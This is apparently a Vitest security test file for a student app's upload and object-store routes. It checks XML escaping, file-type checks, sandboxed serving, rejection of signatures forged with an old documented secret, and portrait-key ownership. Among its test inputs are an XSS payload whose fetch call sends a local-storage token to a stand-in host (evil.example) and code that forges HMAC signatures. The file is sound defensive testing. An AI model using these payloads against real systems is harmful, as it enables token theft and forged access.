// @vitest-environment node
/** Uploaded files can never run as part of the app; no documented secret signs anything. */
import { beforeAll, describe, expect, it } from 'vitest'
import { createHmac } from 'node:crypto'
import fs from 'node:fs'
import os from 'node:os'
import path from 'node:path'
import { storedSecret } from '../lib/secrets'
import { useTestServer } from '../test/harness'
import { JPEG, PNG, SVG, multipart } from '../test/forms'

/**
 * Follows uploaded bytes through the object store and the backend upload routes, then checks the
 * signing secrets and which keys may become a portrait. One sign-in serves the whole file and
 * nothing here resets the database between tests, so rows and files from one test can still be
 * there in the next. For a direct upload, `policyFor` fetches a signed policy, `postForm` sends it
 * along with the file, and `signedAddress` gives the path for reading the file back.
 */
const t = useTestServer()
let token = ''
beforeAll(async () => {
  token = await t.signIn()
})

/**
 * The parts of the policy answer that the tests use. `dir` is the prefix a key must be built on,
 * and `policy` is JSON in base64, which one test decodes to read its conditions.
 */
interface Policy {
  dir: string
  policy: string
  signature: string
  OSSAccessKeyId: string
}
const policyFor = async (directory = 'student'): Promise<Policy> => (await t.call(token, `student/oss/getUploadPolicy?directory=${directory}&type=archive-private`)).data

/**
 * Sends no token: the policy and its signature are what the form has to show. `extra` is spread
 * last, so it can add form fields or replace the standard ones.
 */
function postForm(p: Policy, key: string, file: { filename: string; type: string; data: Buffer }, extra: Record<string, string> = {}) {
  const form = multipart({ key, policy: p.policy, OSSAccessKeyId: p.OSSAccessKeyId, signature: p.signature, ...extra }, file)
  return t.inject({ method: 'POST', url: '/oss/private', ...form })
}

/**
 * The backend returns an absolute address, while the request is injected without a network, so
 * only the path is kept. The query must stay with it because it carries the signature.
 */
async function signedAddress(key: string): Promise<string> {
  const full = (await t.call(token, 'student/oss/getFullPath?type=archive-private', [key])).data as Record<string, string>
  const url = new URL(full[key])
  return url.pathname + url.search
}

describe('the object store stand-in', () => {
  it('escapes the key it writes into its XML reply', async () => {
    const p = await policyFor()
    // Entities in the attribute keep the key free of empty path steps.
    const key = `${p.dir}<x:script xmlns:x="http:&#47;&#47;www.w3.org/1999/xhtml">fetch('https:&#47;&#47;evil.example/'+localStorage.token)</x:script>.png`
    // Status 201 asks the store for the XML reply that repeats the key, which is where the
    // escaping matters.
    const res = await postForm(p, key, { filename: 'a.png', type: 'image/png', data: PNG }, { success_action_status: '201' })
    expect(res.statusCode).toBe(201)
    expect(res.body).not.toContain('<x:script')
    // The `&` of an entity already in the key is escaped too: `&#47;` must come out as
    // `&amp;#47;`, or an XML reader would turn it back into a slash.
    expect(res.body).toContain('&lt;x:script xmlns:x=&quot;http:&amp;#47;&amp;#47;www.w3.org/1999/xhtml&quot;&gt;')
    expect(res.headers['x-content-type-options']).toBe('nosniff')
  })

  // The two codes show which check refused. A declared `image/svg+xml` is not in the policy's
  // list, giving 403; a declared `image/png` passes the policy, and then the bytes fail, giving
  // 400.
  it.each([
    ['an SVG named as one', 'image/svg+xml', SVG, 403, 'AccessDenied'],
    ['an SVG passed off as a PNG', 'image/png', SVG, 400, 'InvalidArgument'],
    ['an HTML page passed off as a JPEG', 'image/jpeg', Buffer.from('<html><script>alert(1)</script>'), 400, 'InvalidArgument'],
  ])('refuses %s, because the policy names the types and the bytes must show one', async (_name, type, data, status, code) => {
    const p = await policyFor()
    const res = await postForm(p, `${p.dir}evil.svg`, { filename: 'evil.svg', type, data })
    expect(res.statusCode).toBe(status)
    expect(res.body).toContain(`<Code>${code}</Code>`)
    // Reads the condition out of the signed document itself, so the list of types is part of what
    // the signature covers.
    expect(JSON.parse(Buffer.from(p.policy, 'base64').toString()).conditions).toContainEqual(['in', '$content-type', ['image/jpeg', 'image/png']])
  })

  it('serves a stored picture as what its bytes are, sniff-proof and sandboxed, whatever its name', async () => {
    const p = await policyFor()
    // The name says HTML while the bytes and the declared type are PNG; the answer below must be
    // `image/png`.
    const key = `${p.dir}picture.html`
    expect((await postForm(p, key, { filename: 'picture.html', type: 'image/png', data: PNG }, { success_action_status: '200' })).statusCode).toBe(200)
    const res = await t.inject({ method: 'GET', url: await signedAddress(key) })
    expect(res.statusCode).toBe(200)
    expect(res.headers).toMatchObject({ 'content-type': 'image/png', 'x-content-type-options': 'nosniff' })
    expect(res.headers['content-security-policy']).toContain('sandbox')
    // A picture is shown in place, so it gets no download header, unlike the PDF in the next test.
    expect(res.headers['content-disposition']).toBeUndefined()
  })

  it('serves public files sandboxed, and anything not a picture as a download', async () => {
    const pdf = await t.inject({ method: 'GET', url: '/files/course/material/chapter1-summary.pdf' })
    expect(pdf.headers).toMatchObject({ 'x-content-type-options': 'nosniff', 'content-disposition': 'attachment' })
    expect(pdf.headers['content-security-policy']).toContain('sandbox')
    const svg = await t.inject({ method: 'GET', url: '/files/course/cover/course-1.svg' })
    expect(svg.headers['content-security-policy']).toMatch(/default-src 'none'.*sandbox/)
  })

  it('student/oss/upload and uploadImg judge the bytes, not the named type', async () => {
    // `type` is only the content type named for the file part; the directory comes from the query
    // and the student from the token.
    const upload = (type: string, data: Buffer) =>
      t.inject({ method: 'POST', url: '/api/student/oss/upload?directory=student&type=archive-private', headers: { token, ...multipart({}, { filename: 'x', type, data }).headers }, payload: multipart({}, { filename: 'x', type, data }).payload })
    expect((await upload('image/png', SVG)).json()).toMatchObject({ errorCode: 500, errorMsg: '只能上传 JPG 或 PNG 图片' })
    expect((await upload('image/svg+xml', SVG)).json().errorCode).toBe(500)
    // Real JPEG bytes pass under a generic type, and the stored key gets its `.jpg` ending
    // although the file was sent as plain `x`.
    const good = (await upload('application/octet-stream', JPEG)).json()
    expect(good.data.dir).toMatch(/^student\/1001\/.+\.jpg$/)
    // The prefix claims JPEG and is cut off before decoding, so the SVG bytes have to fail by
    // themselves. The text names JPG alone because this route accepts no PNG.
    const img = (await t.postText(token, 'student/oss/uploadImg?directory=student&type=archive-private', `data:image/jpeg;base64,${SVG.toString('base64')}`)).json()
    expect(img.errorMsg).toBe('只能上传 JPG 图片')
  })
})

describe('signing secrets', () => {
  const OLD_DOCUMENTED_SECRET = 'tamrivo-demo-object-store-secret'

  it('a policy or address forged with the once-documented secret is refused', async () => {
    // A real policy supplies the access key id, so the forged signature is the part that differs
    // from a proper request.
    const p = await policyFor()
    // Valid for another minute, and its condition matches the key posted below, so neither expiry
    // nor folder can explain the refusal.
    const doc = { expiration: new Date(Date.now() + 60000).toISOString(), conditions: [['starts-with', '$key', 'student/1002/']] }
    const policy = Buffer.from(JSON.stringify(doc)).toString('base64')
    // The signature covers the base64 text of the policy, not the JSON inside it.
    const signature = createHmac('sha1', OLD_DOCUMENTED_SECRET).update(policy).digest('base64')
    const res = await postForm({ ...p, policy, signature }, 'student/1002/x.png', { filename: 'x.png', type: 'image/png', data: PNG })
    expect(res.statusCode).toBe(403)
    expect(res.body).toContain('SignatureDoesNotMatch')

    const expires = Math.floor(Date.now() / 1000) + 600
    // The signed text is the verb, two empty header fields, the expiry in seconds and
    // `/bucket/key`, joined by line breaks. It must match the address requested below, so that
    // only the secret is wrong.
    const sig = createHmac('sha1', OLD_DOCUMENTED_SECRET).update(`GET\n\n\n${expires}\n/private/student/1002/face.jpg`).digest('base64')
    const read = await t.inject({ method: 'GET', url: `/oss/private/student/1002/face.jpg?OSSAccessKeyId=${p.OSSAccessKeyId}&Expires=${expires}&Signature=${encodeURIComponent(sig)}` })
    expect(read.statusCode).toBe(403)
  })

  // Two folders stand for two installations: asking again in the first gives the same secret,
  // while the second gets its own.
  it('an unset secret is made at random once per data folder, kept private, and stays across starts', () => {
    const a = fs.mkdtempSync(path.join(os.tmpdir(), 'tamrivo-secret-'))
    const b = fs.mkdtempSync(path.join(os.tmpdir(), 'tamrivo-secret-'))
    const first = storedSecret(a, 'oss')
    expect(first.length).toBeGreaterThanOrEqual(32)
    expect(storedSecret(a, 'oss')).toBe(first)
    expect(storedSecret(b, 'oss')).not.toBe(first)
    // Masks out the permission bits of group and others: mode 0600 gives 0, while 0644 would leave
    // 044 and fail.
    expect(fs.statSync(path.join(a, 'secrets', 'oss')).mode & 0o077).toBe(0)
    fs.rmSync(a, { recursive: true, force: true })
    fs.rmSync(b, { recursive: true, force: true })
  })

  it('no secret stands in the code or the docs', () => {
    const root = path.resolve(__dirname, '../..')
    for (const file of ['README.md', 'server/README.md', 'server/config.ts', 'server/app.ts']) {
      expect(fs.readFileSync(path.join(root, file), 'utf8')).not.toContain(OLD_DOCUMENTED_SECRET)
    }
  })
})

describe('the registered portrait', () => {
  // Writes only the database row, with no bytes in the store. `OR REPLACE` lets a key be put
  // again, since rows stay between tests.
  const put = (key: string, type: string) =>
    t.server.ctx.db.prepare('INSERT OR REPLACE INTO objects (bucket, key, size, content_type, created_at) VALUES (?, ?, 1, ?, 0)').run('private', key, type)
  // All three cases expect one identical text, so an answer does not reveal whether another
  // student's file exists.
  it.each([
    ["another student's picture", 'student/1002/face.jpg', 'image/jpeg'],
    ['a key that does not exist', 'student/1001/none.jpg', undefined],
    ['an own file that is not a picture', 'student/1001/notes.bin', 'application/octet-stream'],
  ])('refuses %s with the same words, telling nothing', async (_name, key, type) => {
    // The missing key has no type, so no row is written for it.
    if (type) put(key, type)
    expect(await t.call(token, 'student/sysUser/save', { faceregimgurl: key, isfaceregister: true })).toMatchObject({ errorCode: 500, errorMsg: '人像照片不存在，请重新上传' })
  })

  it('accepts an own picture', async () => {
    put('student/1001/face.jpg', 'image/jpeg')
    expect((await t.call(token, 'student/sysUser/save', { faceregimgurl: 'student/1001/face.jpg', isfaceregister: true })).errorCode).toBe(200)
  })
})
